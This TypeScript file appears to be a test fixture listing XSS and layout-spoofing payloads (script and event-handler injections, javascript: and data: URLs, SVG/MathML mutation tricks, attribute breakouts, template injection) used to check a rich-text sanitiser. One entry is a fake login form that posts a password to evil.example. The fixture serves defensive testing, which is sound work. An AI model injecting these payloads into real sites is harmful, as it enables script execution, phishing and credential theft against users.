// Hostile texts for every place the app shows what the service sends. Each payload, if it ever
// runs, calls `__xss(<its id>)`; the end-to-end pages install that function in every frame and
// the unit tests look for any trace of it surviving the sanitiser. The layout payloads run
// nothing: they try to hide, cover or restyle the app, or to pose as its own form.

export type PayloadKind =
  /** Markup and mutation tricks aimed at anything that renders markup. */
  | 'markup'
  /** Breakouts for texts that land inside an attribute or another element's text. */
  | 'breakout'
  /** Addresses for texts that land in href, src or a route. */
  | 'address'
  /** Template syntax, in case a text ever reaches a template compiler. */
  | 'template'
  /** Markup that blanks, covers, restyles or impersonates the app without running anything. */
  | 'layout';

export interface Payload {
  id: number;
  kind: PayloadKind;
  text: string;
}

const run = (id: number) => `__xss(${id})`;

const sources: Array<[PayloadKind, (m: string, id: number) => string]> = [
  // classic
  ['markup', (m) => `<script>${m}</script>`],
  ['markup', (m) => `<img src=x onerror=${m}>`],
  ['markup', (m) => `<svg onload=${m}>`],
  ['markup', (m) => `<body onload=${m}>`],
  ['markup', (m) => `<details open ontoggle=${m}><summary>x</summary></details>`],
  ['markup', (m) => `<input autofocus onfocus=${m}>`],
  ['markup', (m) => `<div tabindex=1 autofocus onfocusin=${m}>x</div>`],
  ['markup', (m) => `<video><source onerror=${m}></video>`],
  ['markup', (m) => `<style onload=${m}></style>`],
  ['markup', (m) => `<marquee onstart=${m}>x</marquee>`],
  ['markup', (m) => `<svg><animate onbegin=${m} attributeName=x dur=1s></animate></svg>`],
  ['markup', (m) => `<scr<script>ipt>${m}</scr</script>ipt>`],
  // links and embedded documents
  ['markup', (m) => `<a href="javascript:${m}">链接</a>`],
  ['markup', (m) => `<a href="JaVaScRiPt:${m}">链接</a>`],
  ['markup', (m) => `<a href="&#106;&#97;vascript&#58;${m}">链接</a>`],
  ['markup', (m) => `<a href="java&#x09;script:${m}">链接</a>`],
  ['markup', (m) => `<a href=" javascript:${m}">链接</a>`],
  ['markup', (m) => `<a href="javascript&colon;${m}">链接</a>`],
  ['markup', (m) => `<a href="\u0001javascript:${m}">链接</a>`],
  ['markup', (m, id) => `<a href="data:text/html;base64,${btoa(`<script>${run(id)}</script>`)}">链接</a>`],
  ['markup', (m) => `<img src="javascript:${m}">`],
  ['markup', (m) => `<iframe src="javascript:${m}"></iframe>`],
  ['markup', (m) => `<iframe srcdoc="<script>${m}</script>"></iframe>`],
  ['markup', (m) => `<iframe srcdoc="&lt;img src=x onerror=${m}&gt;"></iframe>`],
  ['markup', (m) => `<iframe src="data:text/html,<script>${m}</script>"></iframe>`],
  ['markup', (m) => `<object data="javascript:${m}"></object>`],
  ['markup', (m) => `<embed src="data:text/html,<script>${m}</script>">`],
  ['markup', (m) => `<form><button formaction="javascript:${m}">提交</button></form>`],
  ['markup', (m) => `<form action="javascript:${m}"><input type=submit value=提交></form>`],
  ['markup', (m) => `<meta http-equiv="refresh" content="0;url=javascript:${m}">`],
  ['markup', (m) => `<base href="javascript:${m}//">`],
  ['markup', (m) => `<div style="background:url(javascript:${m})">x</div>`],
  // SVG and MathML namespace confusion
  ['markup', (m) => `<svg><a xlink:href="javascript:${m}"><text x=0 y=20>x</text></a></svg>`],
  ['markup', (m) => `<svg><foreignObject><img src=x onerror=${m}></foreignObject></svg>`],
  ['markup', (m) => `<svg><style><img src=x onerror=${m}></style></svg>`],
  ['markup', (m) => `<svg></p><style><a id="</style><img src=1 onerror=${m}>">`],
  ['markup', (m) => `<math><mtext><table><mglyph><style><img src=x onerror=${m}>`],
  ['markup', (m) => `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${m} src=1>">`],
  ['markup', (m) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${m}>`],
  ['markup', (m) => `<math><maction actiontype="statusline" xlink:href="javascript:${m}">x</maction></math>`],
  ['markup', (m) => `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${m}>"></style></h1>`],
  ['markup', (m) => `<math><annotation-xml encoding="text/html"><style><img src=x onerror=${m}></style></annotation-xml></math>`],
  ['markup', (m) => `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${m}'/></svg>#x"/></svg>`],
  ['markup', (m) => `<object data="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${m}'/>"></object>`],
  // noscript, template and style mutation tricks
  ['markup', (m) => `<noscript><p title="</noscript><img src=x onerror=${m}>">`],
  ['markup', (m) => `<template><img src=x onerror=${m}></template>`],
  ['markup', (m) => `<select><template><style><!--</style><a rel="--></template></select><img src=x onerror=${m}>">`],
  ['markup', (m) => `<table><td><noscript><img src=x onerror=${m}></noscript></td></table>`],
  ['markup', (m) => `<style><style/><img src=x onerror=${m}>`],
  ['markup', (m) => `<svg><title><style></title><img src=x onerror=${m}></style></svg>`],
  // comment and CDATA breakouts
  ['markup', (m) => `<!--><img src=x onerror=${m}>-->`],
  ['markup', (m) => `<![CDATA[><img src=x onerror=${m}>]]>`],
  ['markup', (m) => `<svg><![CDATA[><img src=x onerror=${m}>]]></svg>`],
  // entity-encoded and mixed-case variants
  ['markup', (m) => `<IMG SRC=x OnErRoR=${m}>`],
  ['markup', (m, id) => `<img src=x onerror="&#95;&#95;xss&#40;${id}&#41;">`],
  ['markup', (m) => `&lt;img src=x onerror=${m}&gt;`],
  // breakouts from attributes and from elements whose text is raw
  ['breakout', (m) => `"><img src=x onerror=${m}>`],
  ['breakout', (m) => `'><svg onload=${m}>`],
  ['breakout', (m) => `" autofocus onfocus="${m}`],
  ['breakout', (m) => `</textarea><img src=x onerror=${m}>`],
  ['breakout', (m) => `</title><img src=x onerror=${m}>`],
  ['breakout', (m) => `</script><script>${m}</script>`],
  // template injection
  ['template', (m) => `{{constructor.constructor('${m}')()}}`],
  ['template', (m) => `<div v-html="'<img src=x onerror=${m}>'"></div>`],
  // addresses for href, src and routes
  ['address', (m) => `javascript:${m}`],
  ['address', (m, id) => `data:text/html,<script>${run(id)}</script>`],
  ['address', (m) => `x" onerror="${m}`],
  // hiding and covering the app
  ['layout', () => '<style>body{display:none}</style>'],
  ['layout', () => '<style>.navbar,.toolbar{visibility:hidden!important}</style>'],
  ['layout', () => '<style>.view:has(.rich-text){display:none}</style>'],
  ['layout', () => '<style>html:has(.rich-text) .page-current .navbar{display:none}</style>'],
  ['layout', () => '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">网络异常，请重新登录</div>'],
  ['layout', () => '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">覆盖</div>'],
  ['layout', () => '<p style="color: red; position: fixed; inset: 0; z-index: 99999">覆盖</p>'],
  ['layout', () => '<div class="page page-current">覆盖</div>'],
  ['layout', () => '<dialog open>覆盖</dialog>'],
  // text grown over the screen
  ['layout', () => '<p style="font-size:1000px">大</p>'],
  ['layout', () => `${'<h1><div>'.repeat(8)}大${'</div></h1>'.repeat(8)}`],
  ['layout', () => `${'<big>'.repeat(40)}大${'</big>'.repeat(40)}`],
  // a form posing as the app's own, and globals shadowed by an id or a name
  ['layout', () => '<form action="https://evil.example/collect" method="post"><p>请重新输入登录密码</p><input type="password" name="mem_password"><button type="submit">确定</button></form>'],
  ['layout', () => '<img id="api" name="api" src="https://zerelin.example/a.png" alt=""><a id="uiNavigate" href="https://zerelin.example/">链接</a>'],
];

export const payloads: Payload[] = sources.map(([kind, make], index) => ({ id: index + 1, kind, text: make(run(index + 1), index + 1) }));

/** The ids a test sees fire are these payloads' ids; anything else is a fault of the test. */
export const payloadById = new Map(payloads.map((payload) => [payload.id, payload]));

/** A label that marks which payload a rendered text carried, so the test can wait for it. */
export const labelOf = (payload: Payload, field: string) => `【${field}${payload.id}】`;

/** Rich text: harmless formatting around the payload, so a sanitiser that blanks everything shows. */
export const richTextOf = (payload: Payload, field: string) => `<p><b>${labelOf(payload, field)}</b></p>${payload.text}`;

/** A plain text: the label and the payload, as an agent or the back office might type it. */
export const plainTextOf = (payload: Payload, field: string) => `${labelOf(payload, field)}${payload.text}`;
